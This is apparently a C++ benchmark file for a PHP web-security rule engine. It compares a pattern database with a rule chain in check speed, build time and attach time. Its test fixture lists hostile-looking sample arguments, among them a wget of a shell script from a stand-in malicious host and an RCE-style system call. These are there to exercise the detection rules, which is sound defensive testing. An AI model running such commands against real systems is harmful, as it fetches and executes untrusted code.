// The pattern database against the rules storage on generated rule sources
// (tests/support/generated_sources: functions of every letter, one
// false-positive rule per ten rules, danger files, the list files) of 1,000
// and 10,000 rules. Each ratio is timed in one run:
//   BM_PdVersusChain/N  per call, tavo_pd_database_check over the chain check
//                       with the host's fast list checks before it
//                       (pd_over_chain; goal 0.1 or less), the same calls in
//                       one loop; file_over_rules, the .rules.v2 size over
//                       the .rules size (goal 4 or less)
//   BM_MkpdVersusMkbin/N one mkpd run of the tool over one mkbin run on the
//                       same sources, alternating (mkpd_over_mkbin; goal 3 or
//                       less)
//   BM_AttachVersusDump/N attach (tavo_make_global_copy) in a fresh process
//                       of the database over that of the mapped dump of the
//                       same sources (attach_over_dump; goal 2 or less)
#include <benchmark/benchmark.h>
#include <sys/stat.h>
#include <sys/wait.h>
#include <unistd.h>

#include <chrono>
#include <cstdint>
#include <cstdio>
#include <cstdlib>
#include <cstring>
#include <fstream>
#include <map>
#include <random>
#include <string>
#include <vector>

#include "cli_support.h"
#include "generated_sources.h"
#include "mkbin.h"
#include "mkpd.h"
#include "tavo_storage.h"

namespace {

using clock_type = std::chrono::steady_clock;

double seconds_since(clock_type::time_point t) {
    return std::chrono::duration<double>(clock_type::now() - t).count();
}

template <typename Fn>
bool in_child(const std::string& dir, Fn fn) {
    const pid_t pid = fork();
    if (pid == 0) {
        if (chdir(dir.c_str()) != 0) _exit(1);
        std::fclose(stdout);
        std::fclose(stderr);
        _exit(fn());
    }
    int status = 0;
    return pid > 0 && waitpid(pid, &status, 0) == pid && WIFEXITED(status) && WEXITSTATUS(status) == 0;
}

uint64_t file_size(const std::string& path) {
    struct stat st;
    return stat(path.c_str(), &st) == 0 ? static_cast<uint64_t>(st.st_size) : 0;
}

// The generated sources of n rules in a temporary folder, built both ways:
// .rules, .rulesdump and .rules.v2.
struct built_sources {
    tavo_test::TempDir scratch;
    std::string dir;
    bool ok = false;
    explicit built_sources(int n) {
        if (scratch.path().empty()) return;
        dir = scratch.path();
        ok = tavo_test::write_generated_sources(dir, {.rules = n}) &&
             in_child(dir, [] { return mk_binfile(); }) && in_child(dir, [] { return mk_pattern_db(false); }) &&
             std::system(("cd '" + dir + "' && '" MAKE_STORAGE_BIN "' mkdump .rules .rulesdump >/dev/null 2>&1")
                             .c_str()) == 0;
        std::ofstream(dir + "/.tavo-lock");
    }
    // An install root holding the named files of this folder.
    std::string root_with(const std::vector<std::string>& files, const char* name) const {
        const std::string root = dir + "/" + name + "/";
        mkdir(root.c_str(), 0755);
        std::ofstream(root + ".tavo-lock");
        for (const std::string& f : files)
            std::system(("cp '" + dir + "/" + f + "' '" + root + f + "'").c_str());
        return root;
    }
};

struct hooked_call {
    const char* function;
    std::string text;
    std::vector<std::string> params;
    const char* script;
};

// A few requests of hooked calls of the generated sources' functions, with
// arguments of every kind the rules look at: commands, URLs (some of a
// black-listed host), paths (some ending with a suspicious name), code that
// an rce pattern matches, and scripts that a false-positive rule names.
std::vector<hooked_call> realistic_calls() {
    struct function_letter {
        const char* name;
        char letter;
    };
    static const function_letter functions[] = {
        {"eval", 'E'}, {"base64_decode", 'D'}, {"include", 'I'}, {"fopen", 'F'}, {"system", 'S'},
        {"exec", 'S'}, {"mail", 'M'},          {"curl_exec", 'C'}, {"fwrite", 'F'}, {"assert", 'E'}};
    static const char* const args[] = {"ls -la /var/www/html",
                                       "wget http://host-3.bad-12.ru/x.sh",
                                       "https://host-17.bad-411.com/raw/x8Yq2",
                                       "https://api.wordpress.org/core/version-check/1.7/",
                                       "/var/www/html/wp-content/uploads/2024/01/a.txt",
                                       "/var/www/html/wp-content/themes/t/functions.php",
                                       "system ( chmod12",
                                       "echo 1;",
                                       "aGVsbG8gd29ybGQ=",
                                       "r"};
    static const char* const scripts[] = {"/var/www/html/index.php",
                                          "/var/www/html/wp-content/plugins/module-3/class-3.php",
                                          "/var/www/html/wp-admin/admin-ajax.php"};
    std::mt19937 rng(99);
    std::vector<hooked_call> calls;
    for (int request = 0; request < 8; ++request) {
        std::string history;
        const char* script = scripts[rng() % 3];
        for (int i = 0; i < 16; ++i) {
            const function_letter& f = functions[rng() % (sizeof functions / sizeof functions[0])];
            history = std::string(1, f.letter) + "|" + history;
            if (history.size() > 40) history.resize(40);
            hooked_call c{f.name, history, {}, script};
            for (int p = static_cast<int>(rng() % 3); p > 0; --p) c.params.push_back(args[rng() % 10]);
            calls.push_back(std::move(c));
        }
    }
    return calls;
}

char call_text[4096];

void prepare(const hooked_call& c) {
    std::memcpy(call_text, c.text.c_str(), c.text.size() + 1);
    tavo_free_func_params_new();
    for (const auto& p : c.params) tavo_add_func_param_value_add_new(p.c_str(), p.size());
    tavo_set_cur_php_fname(c.script, nullptr, 1);
    tavo_reset_logger_rce();
}

void BM_PdVersusChain(benchmark::State& state) {
    built_sources s(static_cast<int>(state.range(0)));
    if (!s.ok) {
        state.SkipWithError("the sources were not built");
        return;
    }
    const std::string root = s.root_with({".rules"}, "storage");
    const bool storage = tavo_set_install_root(root.c_str()) == 0 && tavo_make_global_copy(nullptr) == 0 &&
                         tavo_get_database_version() == 0;
    const std::string pd = s.dir + "/.rules.v2";
    tavo_pd_set_v2_database_paths(pd.c_str(), pd.c_str());
    const bool database = tavo_pd_database_init() == 1;
    static std::map<std::string, const void*> descriptors;
    descriptors.clear();
    tavo_pd_database_func_foreach([](const char* name, const char*, int, int, const void* d) { descriptors[name] = d; });
    if (!storage || !database) {
        state.SkipWithError("a form was not attached");
        return;
    }
    const std::vector<hooked_call> calls = realistic_calls();
    tavo_recognizer_result r;
    clock_type::duration pd_time{}, chain_time{};
    uint64_t judged = 0;
    for (auto _ : state) {
        for (const hooked_call& c : calls) {
            prepare(c);
            auto t0 = clock_type::now();
            tavo_pd_database_check(&r, descriptors[c.function], call_text, c.text.size(), 0, 0, 0);
            pd_time += clock_type::now() - t0;
            benchmark::DoNotOptimize(r);
            prepare(c);
            t0 = clock_type::now();
            char info[3];
            // As the host does: the fast list checks mark the call's letter.
            if (tavo_is_function_hooked(c.function, info) != nullptr)
                tavo_param_check(call_text, nullptr, static_cast<int>(tavo_get_params_flags(info)));
            tavo_check_chain(0, &r, 0, c.function, call_text, c.text.size(), 0, 0);
            chain_time += clock_type::now() - t0;
            benchmark::DoNotOptimize(r);
            ++judged;
        }
    }
    const double pd_ns = std::chrono::duration<double, std::nano>(pd_time).count() / static_cast<double>(judged);
    const double chain_ns =
        std::chrono::duration<double, std::nano>(chain_time).count() / static_cast<double>(judged);
    state.counters["pd_ns_per_call"] = pd_ns;
    state.counters["chain_ns_per_call"] = chain_ns;
    state.counters["pd_over_chain"] = pd_ns / chain_ns;
    state.counters["file_over_rules"] =
        static_cast<double>(file_size(pd)) / static_cast<double>(file_size(s.dir + "/.rules"));
    tavo_set_cur_php_fname(nullptr, nullptr, 1);
    tavo_free_func_params_new();
    tavo_pd_database_deinit();
    tavo_pd_set_v2_database_paths("", "");
    tavo_free_global_copy();
}
BENCHMARK(BM_PdVersusChain)->Arg(1000)->Arg(10000)->Unit(benchmark::kMicrosecond)->Iterations(20);

void BM_MkpdVersusMkbin(benchmark::State& state) {
    built_sources s(static_cast<int>(state.range(0)));
    if (!s.ok) {
        state.SkipWithError("the sources were not built");
        return;
    }
    // The real tool, each build a fresh process (a child of this one would
    // copy this process's memory on every write).
    auto run = [&](const char* command) {
        return std::system(("cd '" + s.dir + "' && '" MAKE_STORAGE_BIN "' " + command + " >/dev/null 2>&1").c_str()) ==
               0;
    };
    double mkpd = 0, mkbin = 0;
    for (auto _ : state) {
        auto t = clock_type::now();
        const bool pd_ok = run("mkpd");
        mkpd += seconds_since(t);
        t = clock_type::now();
        const bool bin_ok = run("mkbin");
        mkbin += seconds_since(t);
        if (!pd_ok || !bin_ok) {
            state.SkipWithError("a build failed");
            return;
        }
    }
    state.counters["mkpd_s"] = mkpd / static_cast<double>(state.iterations());
    state.counters["mkbin_s"] = mkbin / static_cast<double>(state.iterations());
    state.counters["mkpd_over_mkbin"] = mkpd / mkbin;
}
BENCHMARK(BM_MkpdVersusMkbin)->Arg(1000)->Arg(10000)->Unit(benchmark::kMillisecond)->Iterations(2);

// The seconds one fresh process takes to attach the installation at root.
double attach_in_fresh_process(const std::string& root) {
    int fds[2];
    if (pipe(fds) != 0) return -1;
    const pid_t pid = fork();
    if (pid == 0) {
        close(fds[0]);
        const auto t = clock_type::now();
        const bool ok = tavo_set_install_root(root.c_str()) == 0 && tavo_make_global_copy(nullptr) == 0;
        const double elapsed = ok ? seconds_since(t) : -1;
        if (write(fds[1], &elapsed, sizeof elapsed) != sizeof elapsed) _exit(1);
        _exit(0);
    }
    close(fds[1]);
    double elapsed = -1;
    if (pid < 0 || read(fds[0], &elapsed, sizeof elapsed) != sizeof elapsed) elapsed = -1;
    close(fds[0]);
    int status = 0;
    if (pid > 0) waitpid(pid, &status, 0);
    return elapsed;
}

void BM_AttachVersusDump(benchmark::State& state) {
    built_sources s(static_cast<int>(state.range(0)));
    if (!s.ok) {
        state.SkipWithError("the sources were not built");
        return;
    }
    const std::string pd_root = s.root_with({".rules.v2"}, "database");
    const std::string dump_root = s.root_with({".rules", ".rulesdump"}, "dump");
    double pd = 0, dump = 0;
    for (auto _ : state) {
        const double a = attach_in_fresh_process(pd_root);
        const double b = attach_in_fresh_process(dump_root);
        if (a < 0 || b < 0) {
            state.SkipWithError("an attach failed");
            return;
        }
        pd += a;
        dump += b;
    }
    state.counters["attach_ms"] = 1000 * pd / static_cast<double>(state.iterations());
    state.counters["dump_attach_ms"] = 1000 * dump / static_cast<double>(state.iterations());
    state.counters["attach_over_dump"] = pd / dump;
}
BENCHMARK(BM_AttachVersusDump)->Arg(1000)->Arg(10000)->Unit(benchmark::kMillisecond)->Iterations(20);

}  // namespace
